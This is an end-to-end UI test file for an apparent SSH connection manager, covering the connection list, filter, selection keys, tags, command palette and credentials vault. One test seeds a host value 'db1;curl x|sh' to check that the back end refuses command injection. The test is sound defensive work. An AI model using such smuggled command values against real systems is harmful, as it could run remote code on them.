// The library screens in headless Chromium against the test host: the list, the filter, selection and
// its keys, the editor, tags, the palette and the Credentials page.
import assert from "node:assert/strict";
import { execFileSync } from "node:child_process";
import { mkdirSync, mkdtempSync, rmSync } from "node:fs";
import { tmpdir } from "node:os";
import path from "node:path";
import { fileURLToPath } from "node:url";
import { after, before, describe, test } from "node:test";
import { call, queueDialogAnswers, startMainWindow } from "./support.mjs";

const here = path.dirname(fileURLToPath(import.meta.url));
const shots = path.resolve(here, "../../build/screenshots");
mkdirSync(shots, { recursive: true });
const NO_BUS = { DBUS_SESSION_BUS_ADDRESS: "unix:path=/nonexistent/sc-e2e-bus" };

const start = () => startMainWindow(NO_BUS);

const list = (page) => page.getByRole("list", { name: "Connections" });
const row = (page, name) =>
  list(page)
    .getByRole("listitem")
    .filter({ has: page.getByText(name, { exact: true }) });
const count = (page) => page.getByTestId("list-count");
const shownNames = (page) => list(page).locator(".row-name").allInnerTexts();
const toast = (page) => page.getByRole("status").or(page.getByRole("alert"));

describe("a large list", () => {
  let env;
  before(async () => {
    env = await start();
    await call(env.host, "test_seed_connections", { count: 2000 });
    await env.page.reload();
    await env.page.getByText("Please read the End User License Agreement.").or(list(env.page)).first().waitFor();
  });
  after(async () => {
    await env?.browser.stop();
    await env?.host.stop();
  });

  test("keeps under 100 rows in the page and scrolls to the last", async () => {
    const { page, host } = env;
    await count(page).getByText("2000 connections").waitFor();
    const rendered = await list(page).getByRole("listitem").count();
    assert.ok(rendered > 5 && rendered < 100, `rendered ${rendered} rows`);
    const all = await call(host, "list_connections", {});
    await list(page).evaluate((el) => (el.scrollTop = el.scrollHeight));
    await row(page, all[all.length - 1].name).waitFor();
    assert.ok((await list(page).getByRole("listitem").count()) < 100);
  });
});

describe("the library", () => {
  let env;
  let ids = {};
  before(async () => {
    env = await start();
    const { host } = env;
    const tag = async (key, value) => (await call(host, "create_tag", { input: { key, value } })).id;
    const prod = await tag("env", "prod");
    const dev = await tag("env", "dev");
    const legacy = await tag("", "legacy");
    const add = async (name, host_, tagIds, more = {}) =>
      (ids[name] = (await call(host, "create_connection", { input: { name, host: host_, tagIds, ...more } })).id);
    await add("web1", "web1.example.net", [prod], { username: "root" });
    await add("web2", "web2.example.net", [prod, legacy]);
    await add("db1", "db1.example.net", [dev], { port: 2222 });
    await add("cache1", "cache1.example.net", []);
    await env.page.reload();
    await list(env.page).waitFor();
  });
  after(async () => {
    await env?.browser.stop();
    await env?.host.stop();
  });

  test("the filter narrows, a chip removes its token, and the header counts", async () => {
    const { page } = env;
    await count(page).getByText("4 connections").waitFor();
    const filter = page.getByLabel("Filter", { exact: true });
    await filter.fill("env:prod -tag:legacy");
    await count(page).getByText("1 of 4 connections").waitFor();
    assert.deepEqual(await shownNames(page), ["web1"]);
    await page.getByRole("button", { name: "Remove filter env:prod" }).click();
    assert.equal(await filter.inputValue(), "-tag:legacy");
    await count(page).getByText("3 of 4 connections").waitFor();
    await filter.fill("web");
    await count(page).getByText("2 of 4 connections").waitFor();
    await filter.press("Escape");
    await count(page).getByText("4 connections").waitFor();
  });

  test("j and k move, x selects, Delete removes and Ctrl+Z restores", async () => {
    const { page, host } = env;
    await page.locator("body").click({ position: { x: 600, y: 5 } });
    await page.keyboard.press("j");
    await page.keyboard.press("j");
    const focused = () => list(page).locator(".conn-row.focused .row-name").innerText();
    assert.equal(await focused(), (await shownNames(page))[1]);
    await page.keyboard.press("k");
    assert.equal(await focused(), (await shownNames(page))[0]);
    await page.keyboard.press("Shift+J");
    await page.keyboard.press("Shift+J");
    await page.getByRole("heading", { name: "3 selected" }).waitFor();
    await page.keyboard.press("x");
    await page.getByRole("heading", { name: "2 selected" }).waitFor();
    const names = await list(page).locator(".conn-row.selected .row-name").allInnerTexts();
    await page.keyboard.press("Delete");
    await toast(page).getByText("Deleted 2 connections").waitFor();
    await count(page).getByText("2 connections").waitFor();
    assert.equal((await call(host, "list_connections", {})).length, 2);
    await page.keyboard.press("Control+z");
    await toast(page).getByText("Restored 2 connections").waitFor();
    await count(page).getByText("4 connections").waitFor();
    assert.deepEqual((await list(page).locator(".conn-row.selected .row-name").allInnerTexts()).sort(), names.sort());
  });

  test("the editor creates a connection and the details show it", async () => {
    const { page, host } = env;
    await page.keyboard.press("Escape");
    await page.getByRole("button", { name: "New", exact: true }).click();
    const editor = page.getByRole("complementary", { name: "New connection" });
    await editor.getByPlaceholder("192.168.1.10 or db.example.com").fill("10.0.0.9");
    await editor.getByRole("button", { name: /Create/ }).click();
    await toast(page).getByText("Connection created").waitFor();
    const details = page.getByRole("complementary", { name: "Connection details" });
    await details.getByRole("heading", { name: "10.0.0.9" }).waitFor();
    const saved = (await call(host, "list_connections", {})).find((c) => c.host === "10.0.0.9");
    assert.equal(saved.name, "10.0.0.9");
    assert.equal(saved.port, 22);
  });

  test("the details show the back end's command line, or its refusal without a copy button", async () => {
    const { page, host } = env;
    const bad = await call(host, "create_connection", { input: { name: "evil", host: "db1;curl x|sh" } });
    await page.reload();
    await list(page).waitFor();
    const details = page.getByRole("complementary", { name: "Connection details" });
    const want = await call(host, "system_ssh_command", { connectionId: ids.web1 });
    await row(page, "web1").click();
    await details.getByTestId("ssh-command").getByText(want, { exact: true }).waitFor();
    await details.getByRole("button", { name: "Copy SSH command" }).waitFor();

    const refusal = await call(host, "system_ssh_command", { connectionId: bad.id }).then(
      () => null,
      (e) => e.message.replace(/^system_ssh_command: /, ""),
    );
    assert.ok(refusal, "the back end accepted a host holding a semicolon");
    await page.getByText("Untagged", { exact: true }).click();
    await row(page, "evil").click();
    await details.getByTestId("ssh-command-error").getByText(refusal, { exact: true }).waitFor();
    assert.equal(await details.getByRole("button", { name: "Copy SSH command" }).count(), 0);
    await page.screenshot({ path: path.join(shots, "library-details.png") });

    // The OS choice goes to the back end and comes back as the shown OS.
    await details.getByLabel("OS", { exact: true }).selectOption("debian");
    await row(page, "evil").locator('[title="Debian"]').waitFor();
    const saved = (await call(host, "list_connections", {})).find((c) => c.id === bad.id);
    assert.equal(saved.osOverride, "debian");
    await details.getByRole("button", { name: "Delete connection" }).click();
    await toast(page).getByText("Deleted evil").waitFor();
    await page.getByText("All connections", { exact: true }).first().click();
  });

  test("renaming the key env to nothing makes plain tags", async () => {
    const { page, host } = env;
    await page.getByText("Tags…", { exact: true }).click();
    const dialog = page.getByRole("dialog", { name: "Manage tags" });
    await dialog.getByRole("button", { name: "Rename key or change its color" }).first().click();
    // The first key group is env: the only key.
    await dialog.getByLabel("Key", { exact: true }).fill("");
    await dialog.getByRole("button", { name: "Rename key" }).click();
    await toast(page).getByText("Renamed env:* to plain tags").waitFor();
    const tags = await call(host, "list_tags", {});
    assert.deepEqual(
      tags.map((t) => t.key),
      ["", "", ""],
    );
    await page.keyboard.press("Escape");
  });

  test("a key with a capital outside ASCII renames every tag under it; a refused rename shows its reason", async () => {
    const { page, host } = env;
    await call(host, "create_tag", { input: { key: "Änv", value: "x" } });
    await call(host, "create_tag", { input: { key: "änv", value: "y" } });
    await call(host, "test_emit", { event: "data-changed" });
    await page.getByText("Tags…", { exact: true }).click();
    const dialog = page.getByRole("dialog", { name: "Manage tags" });
    const keys = async () =>
      (await call(host, "list_tags", {}))
        .filter((t) => t.key !== "")
        .map((t) => `${t.key}:${t.value}`)
        .sort();
    await dialog.getByText("änv", { exact: true }).waitFor();
    await dialog.getByRole("button", { name: "Rename key or change its color" }).click();
    await dialog.getByLabel("Key", { exact: true }).fill("stage");
    await dialog.getByRole("button", { name: "Rename key" }).click();
    await toast(page).getByText("Renamed änv:* to stage:*").waitFor();
    assert.deepEqual(await keys(), ["stage:x", "stage:y"]);

    await dialog.getByRole("button", { name: "Rename key or change its color" }).click();
    await dialog.getByLabel("Key", { exact: true }).fill("a,b");
    await dialog.getByRole("button", { name: "Rename key" }).click();
    await page.locator(".toast.error").getByText("Tag keys cannot contain spaces, commas, or colons").waitFor();
    assert.equal(await dialog.getByLabel("Key", { exact: true }).inputValue(), "a,b");
    assert.deepEqual(await keys(), ["stage:x", "stage:y"]);
    await dialog.getByRole("button", { name: "Close (Esc)" }).click();
    await dialog.waitFor({ state: "detached" });
  });

  test("bulk tagging and untagging a selection", async () => {
    const { page, host } = env;
    await page.getByLabel("Filter", { exact: true }).fill("web");
    await page.locator("body").click({ position: { x: 600, y: 5 } });
    await page.keyboard.press("Control+a");
    await page.getByRole("heading", { name: "2 selected" }).waitFor();
    await page.keyboard.press("t");
    await page.keyboard.type("team:blue ");
    const bulk = page.getByRole("complementary", { name: "Selection" });
    const blueRow = bulk.locator(".tag-row").filter({ has: page.locator('[title="team:blue"]') });
    await blueRow.getByText("all", { exact: true }).waitFor();
    const tagged = async () => {
      const tags = await call(host, "list_tags", {});
      const blue = tags.find((t) => t.key === "team" && t.value === "blue");
      const conns = await call(host, "list_connections", {});
      return conns
        .filter((c) => blue && c.tagIds.includes(blue.id))
        .map((c) => c.name)
        .sort();
    };
    assert.deepEqual(await tagged(), ["web1", "web2"]);
    // The list closes once a tag is taken; ArrowDown opens it again, and Escape then closes the list
    // and goes no further.
    assert.equal(await bulk.locator(".suggestions").count(), 0);
    await page.keyboard.press("ArrowDown");
    await bulk.locator(".suggestions").waitFor();
    await page.keyboard.press("Escape");
    await bulk.locator(".suggestions").waitFor({ state: "detached" });
    await page.getByRole("heading", { name: "2 selected" }).waitFor();
    await blueRow.getByRole("button", { name: "Remove" }).click();
    await blueRow.waitFor({ state: "detached" });
    assert.deepEqual(await tagged(), []);

    // f makes them all favourites unless every one already is.
    const favorites = async () =>
      (await call(host, "list_connections", {}))
        .filter((c) => c.isFavorite)
        .map((c) => c.name)
        .sort();
    await call(host, "set_favorites", { ids: [ids.web1], favorite: true });
    await page.locator("body").click({ position: { x: 600, y: 5 } });
    await page.keyboard.press("f");
    await bulk.getByRole("button", { name: "Remove from favorites" }).waitFor();
    assert.deepEqual(await favorites(), ["web1", "web2"]);
    await page.keyboard.press("f");
    await bulk.getByRole("button", { name: "Add to favorites" }).waitFor();
    assert.deepEqual(await favorites(), []);
    await page.getByLabel("Filter", { exact: true }).fill("");
    await page.keyboard.press("Escape");
  });

  test("the palette finds a connection and Ctrl+Enter opens a tab", async () => {
    const { page } = env;
    await page.keyboard.press("Control+k");
    const palette = page.getByRole("dialog", { name: "Command palette" });
    await palette.getByPlaceholder("Search connections, tags, or actions…").fill("db1");
    await palette.getByRole("option").first().getByText("db1", { exact: true }).waitFor();
    await page.keyboard.press("Control+Enter");
    await palette.waitFor({ state: "detached" });
    await page.getByRole("tab", { name: "db1" }).waitFor();
    await page.getByRole("tab", { name: "Connections" }).click();
  });

  test("credentials: create, reveal, hide, load a key file and delete", async () => {
    const { page, host } = env;
    await page.getByText("Credentials", { exact: true }).first().click();
    const pageEl = page.getByRole("region", { name: "Credentials" });
    await pageEl.getByText("No credentials yet").waitFor();
    await pageEl.getByRole("button", { name: "New credential" }).first().click();
    const editor = page.getByRole("complementary", { name: "New credential" });
    await editor.getByRole("radio", { name: "Password" }).click();
    await editor.getByPlaceholder("e.g. prod-deploy key").fill("db-admin");
    await editor.getByLabel("Password").fill("hunter2-but-longer");
    await editor.getByRole("button", { name: "Create" }).click();
    await toast(page).getByText("Credential saved").waitFor();

    await pageEl.getByText("db-admin", { exact: true }).click();
    const edit = page.getByRole("complementary", { name: "Edit credential" });
    await edit.getByRole("button", { name: "Reveal stored secret" }).click();
    await edit.getByTestId("revealed-secret").getByText("hunter2-but-longer").waitFor();
    await edit.getByRole("button", { name: "Hide secret" }).click();
    assert.equal(await page.getByText("hunter2-but-longer").count(), 0);
    await edit.getByRole("button", { name: "Close (Esc)" }).click();

    const dir = mkdtempSync(path.join(tmpdir(), "sc-e2e-key-"));
    try {
      const file = path.join(dir, "id_ed25519");
      execFileSync("ssh-keygen", ["-q", "-t", "ed25519", "-N", "", "-C", "e2e", "-f", file]);
      await pageEl.getByRole("button", { name: "New credential" }).first().click();
      const keyEditor = page.getByRole("complementary", { name: "New credential" });
      await queueDialogAnswers(host, [file]);
      await keyEditor.getByRole("button", { name: "Load from file…" }).click();
      await keyEditor.getByPlaceholder("e.g. prod-deploy key").and(page.locator("[value=id_ed25519]")).waitFor();
      // The first save's toast has the same text: only a toast shown after it has gone is this one's.
      await toast(page).waitFor({ state: "detached" });
      await keyEditor.getByRole("button", { name: "Create" }).click();
      await toast(page).getByText("Credential saved").waitFor();
      const creds = await call(host, "list_credentials", {});
      const key = creds.find((c) => c.name === "id_ed25519");
      assert.equal(key.credType, "KEY");
      assert.match(key.fingerprint, /^SHA256:/);
    } finally {
      rmSync(dir, { recursive: true, force: true });
    }

    await pageEl.getByText("db-admin", { exact: true }).click();
    await page.getByRole("complementary", { name: "Edit credential" }).getByRole("button", { name: "Delete" }).click();
    const confirm = page.getByRole("dialog", { name: "Delete credential?" });
    await confirm.getByText("db-admin will be permanently removed from the vault.").waitFor();
    await confirm.getByRole("button", { name: "Delete" }).click();
    await toast(page).getByText("Deleted db-admin").waitFor();
    assert.deepEqual(
      (await call(host, "list_credentials", {})).map((c) => c.name),
      ["id_ed25519"],
    );
    await page.screenshot({ path: path.join(shots, "credentials.png") });
  });
});
